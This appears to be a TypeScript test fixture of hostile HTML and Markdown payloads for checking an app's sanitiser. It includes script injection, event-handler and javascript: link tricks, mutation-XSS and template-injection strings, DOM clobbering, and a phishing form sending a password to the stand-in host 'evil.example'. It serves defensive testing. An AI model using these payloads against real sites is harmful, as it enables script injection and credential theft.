/**
 * Hostile markup that a server could send in any HTML or Markdown it hands the app (help
 * answers, legal documents, article bodies, licences, welcome messages). Each entry, once shown,
 * must run no script, set no flag, leave no live handler or script address, no style sheet or
 * form, and load nothing from a host outside the configured bases.
 *
 * Payloads that would succeed set `window.__pwned` or call `alert`; pictures and frames point at
 * `EVIL_HOST`, which a test watches for requests.
 */
export const EVIL_HOST = 'evil.example';
const EVIL = `https://${EVIL_HOST}`;

/**
 * One case, kept as plain strings. Nothing but the name marks an entry as Markdown, so a test that
 * runs the whole list through an HTML path alone sees the Markdown links and pictures as mere text
 * and proves nothing about them.
 */
export interface MarkupAttack {
  /**
   * Tells which case failed when a test runs through the list, so keep it unique. The `mutation:`
   * and `markdown` prefixes group related cases.
   */
  name: string;
  /**
   * The raw text as it would arrive, before any parsing. Several are malformed on purpose, with
   * unclosed or stray tags, and tidying them would change the tree a parser builds. Small details
   * carry the case too: `&#x09;` decodes to a tab, which browsers drop from an address, so
   * `jav&#x09;ascript:` still acts as `javascript:` although a plain text search misses it.
   */
  payload: string;
}

/**
 * Each payload that assigns the flag uses its own number, 1 to 18, so the value left behind names
 * the entry that ran; give a new one the next number. The flag alone is not enough: links act only
 * when followed, `vbscript:` sets nothing, and the form and style entries run no script, so the
 * resulting elements must be checked as well. The `srcdoc` entry writes to `parent` because a
 * frame has its own window. The `clobbering names` entry needs no script, since an element with
 * the id `__pwned` becomes readable as `window.__pwned`.
 */
export const MARKUP_ATTACKS: readonly MarkupAttack[] = [
  { name: 'script element', payload: '<script>window.__pwned = 1</script>' },
  { name: 'script with source', payload: `<script src="${EVIL}/x.js"></script>` },
  { name: 'img onerror', payload: '<img src=x onerror="window.__pwned = 2">' },
  { name: 'svg onload', payload: '<svg onload="window.__pwned = 3"><circle r="4"/></svg>' },
  { name: 'body onload', payload: '<body onload="window.__pwned = 4">text</body>' },
  { name: 'handler on a link', payload: '<a href="#" onclick="window.__pwned = 5">tap</a>' },
  { name: 'handler on a paragraph', payload: '<p onmouseover="window.__pwned = 6">hover</p>' },
  { name: 'javascript link', payload: '<a href="javascript:window.__pwned = 7">tap</a>' },
  {
    name: 'javascript link with entities',
    payload: '<a href="jav&#x09;ascript:window.__pwned = 8">tap</a>',
  },
  { name: 'javascript link upper case', payload: '<a href="JAVASCRIPT:window.__pwned=9">x</a>' },
  { name: 'vbscript link', payload: '<a href="vbscript:msgbox(1)">tap</a>' },
  {
    name: 'data html link',
    payload: '<a href="data:text/html,<script>window.__pwned=10</script>">tap</a>',
  },
  { name: 'data svg picture', payload: '<img src="data:image/svg+xml,<svg onload=alert(1)>">' },
  { name: 'iframe srcdoc', payload: '<iframe srcdoc="<script>parent.__pwned = 11</script>">' },
  { name: 'iframe elsewhere', payload: `<iframe src="${EVIL}/frame"></iframe>` },
  { name: 'object data', payload: `<object data="${EVIL}/x.swf"></object>` },
  { name: 'embed', payload: `<embed src="${EVIL}/x.swf">` },
  { name: 'base element', payload: `<base href="${EVIL}/"><a href="page">relative</a>` },
  { name: 'meta refresh', payload: `<meta http-equiv="refresh" content="0;url=${EVIL}/">` },
  { name: 'link style sheet', payload: `<link rel="stylesheet" href="${EVIL}/x.css">` },
  {
    name: 'style element hiding the footer',
    payload: '<style>ion-footer, ion-header { display: none !important }</style><p>text</p>',
  },
  {
    name: 'style attribute overlay',
    payload:
      '<div style="position:fixed;inset:0;z-index:99999;background:white">Session expired</div>',
  },
  {
    name: 'style attribute with an outside picture',
    payload: `<p style="background-image: url(${EVIL}/track.png)">text</p>`,
  },
  {
    name: 'phishing form',
    payload:
      `<form action="${EVIL}/collect" method="post"><input type="password" name="p">` +
      '<button>Sign in</button></form>',
  },
  { name: 'button with formaction', payload: `<button formaction="${EVIL}/collect">Go</button>` },
  {
    name: 'textarea and select',
    payload: '<textarea>t</textarea><select><option>o</option></select>',
  },
  { name: 'outside picture', payload: `<img src="${EVIL}/pixel.png">` },
  { name: 'outside picture set', payload: `<img srcset="${EVIL}/a.png 1x, ${EVIL}/b.png 2x">` },
  {
    name: 'picture source elsewhere',
    payload: `<picture><source srcset="${EVIL}/p.webp"><img alt="x"></picture>`,
  },
  { name: 'video poster elsewhere', payload: `<video poster="${EVIL}/poster.png"></video>` },
  { name: 'audio elsewhere', payload: `<audio src="${EVIL}/a.mp3" autoplay></audio>` },
  { name: 'link ping', payload: `<a href="https://www.kovalu.com/" ping="${EVIL}/ping">x</a>` },
  {
    name: 'mutation: noscript title',
    payload: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=12>">',
  },
  {
    name: 'mutation: math mglyph style',
    payload: '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=13>',
  },
  {
    name: 'mutation: svg foreignObject',
    payload: '<svg></p><style><a id="</style><img src=1 onerror=window.__pwned=14>"></svg>',
  },
  {
    name: 'mutation: form in form',
    payload: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  },
  {
    name: 'template expression',
    payload: "<p>{{constructor.constructor('window.__pwned = 15')()}}</p>",
  },
  {
    name: 'template in attribute',
    payload: `<a href="https://www.kovalu.com/" title="{{constructor.constructor('alert(1)')()}}">x</a>`,
  },
  {
    name: 'clobbering names',
    payload: '<img name="cookie"><form id="location"></form><a id="__pwned" href="x">x</a>',
  },
  { name: 'markdown script link', payload: '[tap](javascript:window.__pwned=16)' },
  { name: 'markdown picture elsewhere', payload: `![pixel](${EVIL}/md.png)` },
  { name: 'markdown raw html', payload: 'Text\n\n<img src=x onerror="window.__pwned=17">\n' },
  {
    name: 'markdown reference link',
    payload: '[tap][1]\n\n[1]: javascript:window.__pwned=18',
  },
];
